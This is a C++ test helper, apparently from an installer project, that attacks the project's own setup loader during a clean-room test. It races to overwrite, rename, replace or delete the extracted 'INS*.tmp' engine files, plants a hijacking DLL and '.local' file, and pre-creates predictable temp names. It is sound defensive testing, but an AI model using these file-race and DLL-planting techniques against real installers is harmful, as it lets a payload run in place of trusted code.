// attacker: a second program of the same user that tries to take over the
// setup engine the loader extracts, for the clean-room test
// (tests/e2e/test_clean_room.py). Started before the package, it watches the
// run's temporary directory and every folder that appears in it, and attacks
// every engine file ("INS*.tmp") it finds there, as fast as it can, in one
// way, until it is told to stop:
//
//   attacker <mode> <watched dir> <job dir> [<seconds>]
//
//   write           open the engine file for writing (any sharing) and write
//                   the payload over it
//   rename          rename the engine file away, then move a payload copy
//                   into its name
//   replace         MoveFileEx(payload copy, engine, MOVEFILE_REPLACE_EXISTING)
// (these three once the victim has begun to write the file, and again
// whenever it changes after the attacker's success)
//   delete          delete the engine file
//   plant           put the planted joxdep.dll in the watched directory
//                   beforehand; put it into every new folder as soon as it is
//                   seen, and with it "<engine name>.local", beside every
//                   engine file
//   precreate       create, beforehand, "INS<hex>.tmp" files (the payload's
//                   bytes) for the names GetTempFileNameA would try in the
//                   coming seconds, and folders named like a loader's private
//                   folder holding such files; in every new folder, such
//                   files at once, and those after the engine's own name
//   rename-running  once a process runs from an engine file, rename the file
//                   (into the same folder), again and again until that works
//                   or 2000 attempts have failed; then release the engine
//
// The job dir holds what the test gives and takes back:
//   payload.exe, joxdep.dll   the payload program and the planted library
//                             (the build the loader runs)
//   stash\                    the attacker's own copies, on the same drive as
//                             the watched directory, so that they move in
//                             by renaming
//   ready                     written once the attacker watches
//   stop                      the test creates it: the attacker ends
//   release                   rename-running: created once the attacker has
//                             done with a running engine (success, or 2000
//                             failed attempts while it ran); the stand-in
//                             engine (/ENGINE-HOLD=) ends only then
//   report.txt                what it tried and what worked (below)
// It also ends by itself after <seconds> (default 300).
//
// The report, one item a line, paths as hex of their bytes:
//   attacker 1
//   mode <mode>
//   made <hex path>            every file and folder the attacker created,
//                              under a name of its own choosing
//   moved <hex path> <hex id>  a copy of its own moved into that name; the id
//                              is the file's identity (GetFileInformation-
//                              ByHandle), which stays with it
//   dir <us> <hex path>        a folder seen for the first time
//   target <n> <hex path> <us> an engine file seen for the first time
//   running <n> <us>           rename-running: a process runs from target n
//   ok <n> <us> <what>         an attack on target n that worked
//   fail <n> <us> <what> <err> the first failure of each kind and error code
//   summary <n> tries <k> ok <k> gone <us|-> errors <code>x<count>,...
//   note <text>                the attacker's own troubles
//   end <us> loops <k>
// Times are microseconds since the attacker started.
#include <windows.h>
#include <tlhelp32.h>

#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <map>
#include <set>
#include <string>
#include <vector>

#include "ReportFiles.h"

namespace {

using reportfiles::Hex;

enum class Mode { Write, Rename, Replace, Delete, Plant, Precreate, RenameRunning };

const struct {
  const char* name;
  Mode mode;
} kModes[] = {{"write", Mode::Write},         {"rename", Mode::Rename},         {"replace", Mode::Replace},
              {"delete", Mode::Delete},       {"plant", Mode::Plant},           {"precreate", Mode::Precreate},
              {"rename-running", Mode::RenameRunning}};

// How many names after the current tick count the precreate mode takes
// beforehand: GetTempFileNameA starts at the tick count's low 16 bits.
constexpr DWORD kPrecreateAhead = 2048;
constexpr int kPrecreateFolders = 8;
constexpr int kPrecreateInFolder = 64;
constexpr int kPrecreateAfterEngine = 16;
constexpr int kRunningAttempts = 2000;
constexpr int kStashCopies = 4;

LARGE_INTEGER Frequency, Start;

long long Now() {
  LARGE_INTEGER now;
  QueryPerformanceCounter(&now);
  return (now.QuadPart - Start.QuadPart) * 1000000 / Frequency.QuadPart;
}

std::string Upper(std::string s) {
  for (char& c : s)
    if (c >= 'a' && c <= 'z') c = static_cast<char>(c - 'a' + 'A');
  return s;
}

bool IsEngineName(const std::string& name) {
  std::string u = Upper(name);
  return u.size() >= 7 && u.compare(0, 3, "INS") == 0 && u.compare(u.size() - 4, 4, ".TMP") == 0;
}

std::string FolderOf(const std::string& path) { return path.substr(0, path.rfind('\\')); }
std::string NameOf(const std::string& path) { return path.substr(path.rfind('\\') + 1); }

std::string HexNumber(DWORD value) {
  char text[16];
  (void)std::snprintf(text, sizeof text, "%lx", static_cast<unsigned long>(value));
  return text;
}

bool Exists(const std::string& path) { return GetFileAttributesA(path.c_str()) != INVALID_FILE_ATTRIBUTES; }

std::string ReadAll(const std::string& path) {
  std::string bytes;
  FILE* f = std::fopen(path.c_str(), "rb");
  if (!f) return bytes;
  char buffer[65536];
  size_t n;
  while ((n = std::fread(buffer, 1, sizeof buffer, f)) > 0) bytes.append(buffer, n);
  (void)std::fclose(f);
  return bytes;
}

struct Target {
  int number = 0;
  std::string path;
  long long seen = 0;
  long long gone = -1;
  bool present = true;
  bool done = false;           // nothing more to do on it
  long long tries = 0, successes = 0;
  std::map<DWORD, long long> errors;
  std::set<std::string> failuresReported;
  // write, rename, replace: the file as the attacker left it, to tell
  // whether someone wrote it again since.
  bool left = false;
  ULONGLONG leftSize = 0;
  FILETIME leftTime{};
  // rename-running
  bool running = false;  // a process has been seen running from it
  bool released = false;
  int runningTries = 0;
};

class Attacker {
 public:
  Attacker(Mode mode, std::string modeName, std::string watched, std::string job)
      : mode_(mode), modeName_(std::move(modeName)), watched_(std::move(watched)), job_(std::move(job)) {
    stash_ = job_ + "\\stash";
    payloadPath_ = job_ + "\\payload.exe";
    dllPath_ = job_ + "\\joxdep.dll";
  }

  bool Prepare() {
    CreateDirectoryA(stash_.c_str(), nullptr);
    payload_ = ReadAll(payloadPath_);
    if (payload_.empty()) return Note("no payload at " + payloadPath_);
    if (!Exists(dllPath_)) return Note("no library at " + dllPath_);
    payloads_ = Pool{payloadPath_, "payload-", {}, 0};
    libraries_ = Pool{dllPath_, "joxdep-", {}, 0};
    if ((mode_ == Mode::Rename || mode_ == Mode::Replace) && Copy(payloads_).empty()) return false;
    if (mode_ == Mode::Plant && Copy(libraries_).empty()) return false;
    known_.insert(Upper(watched_));
    dirs_.push_back(watched_);
    if (mode_ == Mode::Plant) Plant(watched_, nullptr);
    if (mode_ == Mode::Precreate) PrecreateBeforehand();
    Scan();  // what is there already is no engine of this run
    for (auto& t : targets_) t.done = true;
    return true;
  }

  void Run(const std::string& stopFile, DWORD seconds) {
    const ULONGLONG deadline = GetTickCount64() + seconds * 1000ull;
    for (;;) {
      ++loops_;
      Scan();
      for (auto& t : targets_)
        if (t.present && !t.done) Attack(t);
      if ((loops_ & 15) == 0 && (Exists(stopFile) || GetTickCount64() > deadline)) break;
    }
  }

  std::string Report() const {
    std::string r = "attacker 1\nmode " + modeName_ + "\n";
    for (const auto& m : made_) r += "made " + Hex(m) + "\n";
    r += log_;
    for (const auto& t : targets_) {
      r += "summary " + std::to_string(t.number) + " tries " + std::to_string(t.tries) + " ok " +
           std::to_string(t.successes) + " gone " + (t.gone < 0 ? "-" : std::to_string(t.gone)) + " errors ";
      std::string list;
      for (const auto& e : t.errors) list += (list.empty() ? "" : ",") + std::to_string(e.first) + "x" +
                                            std::to_string(e.second);
      r += (list.empty() ? "-" : list) + "\n";
    }
    r += "end " + std::to_string(Now()) + " loops " + std::to_string(loops_) + "\n";
    return r;
  }

  void SetReleaseFile(std::string path) { release_ = std::move(path); }

 private:
  bool Note(const std::string& text) {
    log_ += "note " + text + "\n";
    return false;
  }

  void Remember(const std::string& path) {
    made_.push_back(path);
    madeUpper_.insert(Upper(path));
  }

  bool Ours(const std::string& path) const { return madeUpper_.count(Upper(path)) != 0; }

  // Every folder under the watched one (to any depth) and every engine file
  // in them. Folders and files that went away are noted.
  void Scan() {
    for (auto& t : targets_) t.present = false;
    for (size_t i = 0; i < dirs_.size(); ++i) {
      const std::string dir = dirs_[i];
      WIN32_FIND_DATAA found;
      HANDLE find = FindFirstFileA((dir + "\\*").c_str(), &found);
      if (find == INVALID_HANDLE_VALUE) continue;
      do {
        const char* name = found.cFileName;
        if (std::strcmp(name, ".") == 0 || std::strcmp(name, "..") == 0) continue;
        std::string path = dir + "\\" + name;
        if (found.dwFileAttributes & FILE_ATTRIBUTE_DIRECTORY) {
          if (known_.insert(Upper(path)).second) {
            dirs_.push_back(path);
            log_ += "dir " + std::to_string(Now()) + " " + Hex(path) + "\n";
            if (!Ours(path)) NewFolder(path);
          }
        } else if (IsEngineName(name) && !Ours(path)) {
          Target& t = TargetFor(path);
          t.present = true;
        }
      } while (FindNextFileA(find, &found));
      FindClose(find);
    }
    for (auto& t : targets_)
      if (!t.present && t.gone < 0) t.gone = Now();
  }

  Target& TargetFor(const std::string& path) {
    auto at = byPath_.find(Upper(path));
    if (at != byPath_.end()) {
      Target& t = targets_[at->second];
      if (t.gone >= 0) t.gone = -1;  // back under its name
      return t;
    }
    Target t;
    t.number = static_cast<int>(targets_.size());
    t.path = path;
    t.seen = Now();
    targets_.push_back(t);
    byPath_[Upper(path)] = targets_.size() - 1;
    log_ += "target " + std::to_string(t.number) + " " + Hex(path) + " " + std::to_string(t.seen) + "\n";
    Target& added = targets_.back();
    if (mode_ == Mode::Plant) Plant(FolderOf(path), &added);
    if (mode_ == Mode::Precreate && Upper(FolderOf(path)) != Upper(watched_)) PrecreateAfter(added);
    return added;
  }

  void NewFolder(const std::string& folder) {
    if (mode_ == Mode::Plant) Plant(folder, nullptr);
    if (mode_ == Mode::Precreate) PrecreateNames(folder, GetTickCount() & 0xFFFF, kPrecreateInFolder);
  }

  void Ok(Target& t, const std::string& what) {
    ++t.successes;
    log_ += "ok " + std::to_string(t.number) + " " + std::to_string(Now()) + " " + what + "\n";
  }

  void Failed(Target& t, const std::string& what, DWORD error) {
    ++t.errors[error];
    std::string key = what + " " + std::to_string(error);
    if (t.failuresReported.insert(key).second)
      log_ += "fail " + std::to_string(t.number) + " " + std::to_string(Now()) + " " + key + "\n";
  }

  // Copies of a file in the stash, made ahead, so that one moves into a
  // watched folder by renaming, at once and whole.
  // Each copy goes with its file identity, which it keeps when it is
  // renamed: the report gives it for every copy moved into a name not of
  // the attacker's choosing, so that the test knows the file for the
  // attacker's wherever it is found.
  struct Pool {
    std::string source, prefix;
    std::vector<std::pair<std::string, ULONGLONG>> ready;
    int count = 0;
  };

  static ULONGLONG FileId(const std::string& path) {
    HANDLE file = CreateFileA(path.c_str(), GENERIC_READ, FILE_SHARE_READ | FILE_SHARE_WRITE | FILE_SHARE_DELETE,
                              nullptr, OPEN_EXISTING, 0, nullptr);
    if (file == INVALID_HANDLE_VALUE) return 0;
    BY_HANDLE_FILE_INFORMATION info{};
    BOOL ok = GetFileInformationByHandle(file, &info);
    CloseHandle(file);
    return ok ? (static_cast<ULONGLONG>(info.nFileIndexHigh) << 32) | info.nFileIndexLow : 0;
  }

  // A copy ready to be moved; empty when none can be made.
  std::string Copy(Pool& pool) {
    while (pool.ready.size() < kStashCopies) {
      std::string copy = stash_ + "\\" + pool.prefix + std::to_string(pool.count++);
      if (!CopyFileA(pool.source.c_str(), copy.c_str(), FALSE)) {
        Note("cannot copy " + pool.source + ": " + std::to_string(GetLastError()));
        break;
      }
      pool.ready.emplace_back(copy, FileId(copy));
    }
    return pool.ready.empty() ? std::string() : pool.ready.front().first;
  }

  // The first copy has been moved to `to`.
  void Used(Pool& pool, const std::string& to) {
    char id[20];
    (void)std::snprintf(id, sizeof id, "%llx", static_cast<unsigned long long>(pool.ready.front().second));
    log_ += "moved " + Hex(to) + " " + id + "\n";
    pool.ready.erase(pool.ready.begin());
  }

  std::string AwayName(const Target& t, const char* kind) {
    std::string away = FolderOf(t.path) + "\\" + kind + "-" + std::to_string(awayCount_++) + ".bin";
    return away;
  }

  void Attack(Target& t) {
    switch (mode_) {
      case Mode::Write: return AttackWrite(t);
      case Mode::Rename: return AttackRename(t);
      case Mode::Replace: return AttackReplace(t);
      case Mode::Delete: return AttackDelete(t);
      case Mode::Plant: return KeepPlanted(t);
      case Mode::Precreate: t.done = true; return;
      case Mode::RenameRunning: return AttackRunning(t);
    }
  }

  // Whether the file is as the attacker left it (written over, or the
  // payload moved into its name): then there is nothing to do until someone
  // writes it again.
  bool AsLeft(Target& t) {
    if (!t.left) return false;
    WIN32_FILE_ATTRIBUTE_DATA now;
    if (!GetFileAttributesExA(t.path.c_str(), GetFileExInfoStandard, &now)) return true;  // gone
    ULONGLONG size = (static_cast<ULONGLONG>(now.nFileSizeHigh) << 32) | now.nFileSizeLow;
    if (size == t.leftSize && CompareFileTime(&now.ftLastWriteTime, &t.leftTime) == 0) return true;
    t.left = false;
    return false;
  }

  void Leave(Target& t) {
    WIN32_FILE_ATTRIBUTE_DATA after;
    if (!GetFileAttributesExA(t.path.c_str(), GetFileExInfoStandard, &after)) return;
    t.left = true;
    t.leftSize = (static_cast<ULONGLONG>(after.nFileSizeHigh) << 32) | after.nFileSizeLow;
    t.leftTime = after.ftLastWriteTime;
  }

  // Whether the victim has begun to write the file. An empty file is one
  // the system has only just made: touching it then makes the victim's own
  // opening of it fail, which helps the victim more than the attacker.
  static bool Written(const Target& t) {
    WIN32_FILE_ATTRIBUTE_DATA now;
    return GetFileAttributesExA(t.path.c_str(), GetFileExInfoStandard, &now) &&
           (now.nFileSizeHigh != 0 || now.nFileSizeLow != 0);
  }

  void AttackWrite(Target& t) {
    if (AsLeft(t) || !Written(t)) return;
    ++t.tries;
    HANDLE file = CreateFileA(t.path.c_str(), GENERIC_WRITE, FILE_SHARE_READ | FILE_SHARE_WRITE | FILE_SHARE_DELETE,
                              nullptr, OPEN_EXISTING, 0, nullptr);
    if (file == INVALID_HANDLE_VALUE) return Failed(t, "open-for-writing", GetLastError());
    DWORD written = 0;
    bool ok = WriteFile(file, payload_.data(), static_cast<DWORD>(payload_.size()), &written, nullptr) &&
              written == payload_.size() && SetEndOfFile(file);
    DWORD error = GetLastError();
    CloseHandle(file);
    if (!ok) return Failed(t, "write", error);
    Leave(t);
    Ok(t, "write " + std::to_string(payload_.size()));
  }

  void AttackRename(Target& t) {
    if (AsLeft(t) || !Written(t)) return;
    std::string copy = Copy(payloads_);
    if (copy.empty()) return;
    ++t.tries;
    std::string away = AwayName(t, "away");
    if (!MoveFileExA(t.path.c_str(), away.c_str(), 0)) return Failed(t, "rename-away", GetLastError());
    Remember(away);
    Ok(t, "rename-away " + Hex(away));
    if (!MoveFileExA(copy.c_str(), t.path.c_str(), 0)) return Failed(t, "move-in", GetLastError());
    Used(payloads_, t.path);
    Leave(t);
    Ok(t, "move-in");
  }

  void AttackReplace(Target& t) {
    if (AsLeft(t) || !Written(t)) return;
    std::string copy = Copy(payloads_);
    if (copy.empty()) return;
    ++t.tries;
    if (!MoveFileExA(copy.c_str(), t.path.c_str(), MOVEFILE_REPLACE_EXISTING))
      return Failed(t, "replace", GetLastError());
    Used(payloads_, t.path);
    Leave(t);
    Ok(t, "replace");
  }

  void AttackDelete(Target& t) {
    ++t.tries;
    if (!DeleteFileA(t.path.c_str())) return Failed(t, "delete", GetLastError());
    Ok(t, "delete");
  }

  // Whether a process runs from the file: the snapshot gives the names of
  // the processes' images.
  bool RunsFrom(const Target& t) {
    HANDLE snapshot = CreateToolhelp32Snapshot(TH32CS_SNAPPROCESS, 0);
    if (snapshot == INVALID_HANDLE_VALUE) return false;
    PROCESSENTRY32 entry{};
    entry.dwSize = sizeof entry;
    const std::string name = Upper(NameOf(t.path));
    bool found = false;
    for (BOOL more = Process32First(snapshot, &entry); more && !found; more = Process32Next(snapshot, &entry))
      found = Upper(entry.szExeFile) == name;
    CloseHandle(snapshot);
    return found;
  }

  void Release(Target& t) {
    if (t.released || release_.empty()) return;
    HANDLE file = CreateFileA(release_.c_str(), GENERIC_WRITE, 0, nullptr, CREATE_ALWAYS, 0, nullptr);
    if (file != INVALID_HANDLE_VALUE) CloseHandle(file);
    t.released = true;
    log_ += "release " + std::to_string(t.number) + " " + std::to_string(Now()) + "\n";
  }

  // The engine runs until the attacker releases it (/ENGINE-HOLD=), so once
  // a process has been seen running from the file every attempt before the
  // release is one while it runs; none is made after it.
  void AttackRunning(Target& t) {
    if (!t.running) {
      if (!RunsFrom(t)) return;
      t.running = true;
      log_ += "running " + std::to_string(t.number) + " " + std::to_string(Now()) + "\n";
    }
    ++t.tries;
    std::string away = AwayName(t, "running-away");
    if (MoveFileExA(t.path.c_str(), away.c_str(), 0)) {
      Remember(away);
      Ok(t, "rename-running " + Hex(away));
    } else {
      Failed(t, "rename-running", GetLastError());
      if (++t.runningTries < kRunningAttempts) return;
    }
    t.done = true;
    Release(t);
  }

  // Moves a library copy into `folder` (and "<engine name>.local" beside the
  // engine file of t, when there is one).
  void Plant(const std::string& folder, Target* t) {
    std::string dll = folder + "\\joxdep.dll";
    std::string copy = Copy(libraries_);
    if (!Exists(dll) && !copy.empty()) {
      if (t) ++t->tries;
      if (MoveFileExA(copy.c_str(), dll.c_str(), 0)) {
        Used(libraries_, dll);
        Remember(dll);
        if (t) Ok(*t, "plant " + Hex(dll));
        else log_ += "planted " + std::to_string(Now()) + " " + Hex(dll) + "\n";
      } else if (t) {
        Failed(*t, "plant", GetLastError());
      } else {
        log_ += "plant-failed " + std::to_string(Now()) + " " + Hex(dll) + " " + std::to_string(GetLastError()) + "\n";
      }
    }
    if (!t) return;
    std::string local = t->path + ".local";
    if (Exists(local)) return;
    HANDLE file = CreateFileA(local.c_str(), GENERIC_WRITE, 0, nullptr, CREATE_NEW, 0, nullptr);
    if (file == INVALID_HANDLE_VALUE) return Failed(*t, "plant-local", GetLastError());
    CloseHandle(file);
    Remember(local);
    Ok(*t, "plant " + Hex(local));
  }

  void KeepPlanted(Target& t) {
    if (!Exists(FolderOf(t.path) + "\\joxdep.dll")) Plant(FolderOf(t.path), &t);
  }

  // "INS<hex>.tmp" files holding the payload, for `count` names from `first`
  // on (wrapping as GetTempFileNameA does). Returns how many were made.
  int PrecreateNames(const std::string& folder, DWORD first, int count) {
    int made = 0;
    for (int i = 0; i < count; ++i) {
      DWORD unique = (first + i) & 0xFFFF;
      if (unique == 0) unique = 1;
      std::string path = folder + "\\INS" + HexNumber(unique) + ".tmp";
      HANDLE file = CreateFileA(path.c_str(), GENERIC_WRITE, 0, nullptr, CREATE_NEW, 0, nullptr);
      if (file == INVALID_HANDLE_VALUE) continue;
      DWORD written = 0;
      WriteFile(file, payload_.data(), static_cast<DWORD>(payload_.size()), &written, nullptr);
      CloseHandle(file);
      Remember(path);
      ++made;
    }
    log_ += "precreated " + std::to_string(Now()) + " " + std::to_string(made) + " " + Hex(folder) + "\n";
    return made;
  }

  void PrecreateBeforehand() {
    PrecreateNames(watched_, GetTickCount() & 0xFFFF, kPrecreateAhead);
    HCRYPTPROV provider = 0;
    bool random = CryptAcquireContextA(&provider, nullptr, nullptr, PROV_RSA_FULL, CRYPT_VERIFYCONTEXT);
    for (int i = 0; i < kPrecreateFolders; ++i) {
      unsigned char bytes[8] = {};
      if (i == 1) std::memset(bytes, 0xFF, sizeof bytes);
      else if (i > 1 && random) CryptGenRandom(provider, sizeof bytes, bytes);
      std::string folder = watched_ + "\\JOX";
      for (unsigned char b : bytes) {
        folder += "0123456789ABCDEF"[b >> 4];
        folder += "0123456789ABCDEF"[b & 15];
      }
      if (!CreateDirectoryA(folder.c_str(), nullptr)) continue;
      Remember(folder);
      PrecreateNames(folder, GetTickCount() & 0xFFFF, kPrecreateInFolder);
    }
    if (random) CryptReleaseContext(provider, 0);
  }

  // Beside an engine file in a folder: the names after its own.
  void PrecreateAfter(Target& t) {
    std::string name = NameOf(t.path);
    DWORD unique = std::strtoul(name.substr(3, name.size() - 7).c_str(), nullptr, 16);
    int made = PrecreateNames(FolderOf(t.path), unique + 1, kPrecreateAfterEngine);
    t.tries += kPrecreateAfterEngine;
    t.successes += made;
    if (made) Ok(t, "precreate " + std::to_string(made));
  }

  Mode mode_;
  std::string modeName_, watched_, job_, stash_, payloadPath_, dllPath_, release_;
  std::string payload_;
  std::vector<std::string> dirs_;
  std::set<std::string> known_;
  std::vector<Target> targets_;
  std::map<std::string, size_t> byPath_;
  std::vector<std::string> made_;
  std::set<std::string> madeUpper_;
  Pool payloads_, libraries_;
  int awayCount_ = 0;
  long long loops_ = 0;
  std::string log_;
};

bool WriteFileText(const std::string& path, const std::string& text) {
  return reportfiles::WriteWholeFile(path, text);
}

}  // namespace

int main(int argc, char** argv) {
  QueryPerformanceFrequency(&Frequency);
  QueryPerformanceCounter(&Start);
  if (argc < 4 || argc > 5) {
    (void)std::fprintf(stderr, "usage: attacker <mode> <watched dir> <job dir> [<seconds>]\n");
    return 2;
  }
  const Mode* mode = nullptr;
  for (const auto& m : kModes)
    if (std::strcmp(argv[1], m.name) == 0) mode = &m.mode;
  if (!mode) {
    (void)std::fprintf(stderr, "attacker: unknown mode %s\n", argv[1]);
    return 2;
  }
  std::string watched = argv[2], job = argv[3];
  while (!watched.empty() && watched.back() == '\\') watched.pop_back();
  DWORD seconds = argc == 5 ? std::strtoul(argv[4], nullptr, 10) : 300;

  Attacker attacker(*mode, argv[1], watched, job);
  attacker.SetReleaseFile(job + "\\release");
  bool prepared = attacker.Prepare();
  if (prepared) {
    // Watching from here on.
    WriteFileText(job + "\\ready", "ready\n");
    attacker.Run(job + "\\stop", seconds);
  }
  if (!WriteFileText(job + "\\report.txt", attacker.Report())) return 3;
  return prepared ? 0 : 1;
}
